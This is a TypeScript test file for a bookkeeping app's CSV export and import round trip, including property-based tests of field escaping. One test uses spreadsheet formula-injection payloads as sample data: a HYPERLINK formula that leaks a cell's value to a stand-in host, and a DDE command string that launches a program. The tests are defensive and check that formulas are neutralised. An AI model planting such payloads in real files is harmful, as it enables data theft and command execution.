// The app's CSV export read back by the import: any CSV reader reads its fields as written, and the import gives
// back the texts the export was made from, formulas neutralised on the way included.
import fc from 'fast-check';
import { convertImport, inferColumnMapping, matchLedgerEntries, parseDelimitedText, readImportFile } from '.';
import { createDefaultLedger } from '../ledger';
import type { LedgerState } from '../ledger';
import { CSV_HEADERS, csvText, escapeCsvField } from '../ledger/formats';
import { fixtureLedger } from '../testing/fixtureLedger';
import { tx } from '../testing/entries';

const HEADER = '日期,时间,收支类型,分类,账户,转入账户,金额,备注,来源,记录时间\r\n';

// Texts heavy in the characters that need care, and any text at all.
const fieldText = fc.oneof(
  fc.string({ unit: fc.constantFrom('a', '中', ',', '"', '\r', '\n', ' ', '\t', ';', '\uFEFF', '=', "'") }),
  fc.string({ unit: 'grapheme' }),
);

async function importExport(state: LedgerState) {
  const bytes = new TextEncoder().encode(csvText(state));
  const table = await readImportFile({
    name: '汀禾账本-全部账单-2024-05-06.csv',
    size: bytes.byteLength,
    type: 'text/csv',
    arrayBuffer: async () => bytes.buffer,
  });
  return { table, result: convertImport([table]) };
}

describe('escapeCsvField read back', () => {
  it('by the import reader gives exactly the same fields', () => {
    fc.assert(
      fc.property(fc.array(fieldText, { minLength: 1, maxLength: 6 }), (fields) => {
        const line = [...fields, 'x'].map(escapeCsvField).join(',');
        const { rows, delimiter } = parseDelimitedText(HEADER + line + '\r\n');
        expect(delimiter).toBe(',');
        expect(rows[1]).toEqual([...fields, 'x']);
      }),
    );
  });
});

describe('the export read back by the import', () => {
  it('brings back every expense, income and transfer without any mapping', async () => {
    const { table, result } = await importExport(fixtureLedger());
    expect(table.headers).toEqual([...CSV_HEADERS]);
    expect(inferColumnMapping(table)).toMatchObject({
      date: '日期',
      time: '时间',
      type: '收支类型',
      category: '分类',
      account: '账户',
      amount: '金额',
      note: '备注',
    });
    const read = result.records.map((record) => [
      record.date,
      record.time,
      record.type,
      record.categoryName,
      record.accountName,
      record.toAccountName,
      record.amount,
      record.note,
    ]);
    expect(read).toEqual([
      ['2024-04-30', '09:30', 'income', '工资', '银行卡', undefined, 8000, '四月工资'],
      // The import keeps notes on one line.
      ['2024-05-03', undefined, 'expense', '咖啡', '微信', undefined, 12.5, '拿铁, "大杯" 两杯'],
      ['2024-05-03', '08:00', 'expense', '未分类', '未关联', undefined, 0.1, '旧分类'],
      ['2024-05-03', '08:00', 'transfer', '', '微信', '银行卡', 1234.5, ''],
    ]);
    expect(result.summary.issues).toEqual([]);
    expect(result.summary.transferCount).toBe(1);
  });

  it('finds every entry of the ledger it came from, two equal purchases of a day as two', async () => {
    const ledger = fixtureLedger();
    ledger.transactions.push(
      tx('tx_5', '2024-05-03', 12.5, { categoryId: 'cat-food', note: '午饭' }),
      tx('tx_6', '2024-05-03', 12.5, { categoryId: 'cat-food', note: '午饭' }),
    );
    const { result } = await importExport(ledger);
    const { byRecord } = matchLedgerEntries(result.records, ledger.transactions);
    expect(byRecord.size).toBe(ledger.transactions.length);
    expect(new Set([...byRecord.values()].map((entry) => entry.id)).size).toBe(ledger.transactions.length);
    // Each bill stands for an entry of its own kind, amount and day.
    for (const [at, entry] of byRecord) {
      const record = result.records[at]!;
      expect([record.type, record.amount, record.date]).toEqual([entry.type, entry.amount, entry.date]);
    }
  });

  it('gives back notes and names that a spreadsheet would take for formulas, exactly', async () => {
    const notes = [
      '=HYPERLINK("http://x?leak="&G2,"点我")',
      '+86 138',
      '-5 退款',
      '@SUM(A1)',
      "'=1+1",
      "'午饭",
    ];
    const state: LedgerState = {
      ...createDefaultLedger(),
      transactions: notes.map((note, i) =>
        tx(`t${i}`, `2024-05-0${i + 1}`, 10 + i, { note, categoryId: 'cat-x', accountId: 'acc-x' }),
      ),
    };
    state.categories.push({ id: 'cat-x', name: '=1+1', type: 'expense', icon: 'tag', color: '#D97B4F' });
    state.accounts.push({ id: 'acc-x', name: "=cmd|'calc'!A0", icon: 'tag', color: '#4B9A8A' });
    const { result } = await importExport(state);
    expect(result.records.map((record) => record.note)).toEqual(notes);
    expect(new Set(result.records.map((record) => record.categoryName))).toEqual(new Set(['=1+1']));
    expect(new Set(result.records.map((record) => record.accountName))).toEqual(new Set(["=cmd|'calc'!A0"]));
    expect(result.records.map((record) => record.amount)).toEqual([10, 11, 12, 13, 14, 15]);
  });

  it('leaves apostrophes alone in any other file', async () => {
    const text = "日期,金额,备注\r\n2024-05-01,12,'=1+1\r\n";
    const bytes = new TextEncoder().encode(text);
    const table = await readImportFile({
      name: 'other.csv',
      size: bytes.byteLength,
      type: 'text/csv',
      arrayBuffer: async () => bytes.buffer,
    });
    expect(table.rows[0]).toEqual(['2024-05-01', '12', "'=1+1"]);
  });
});
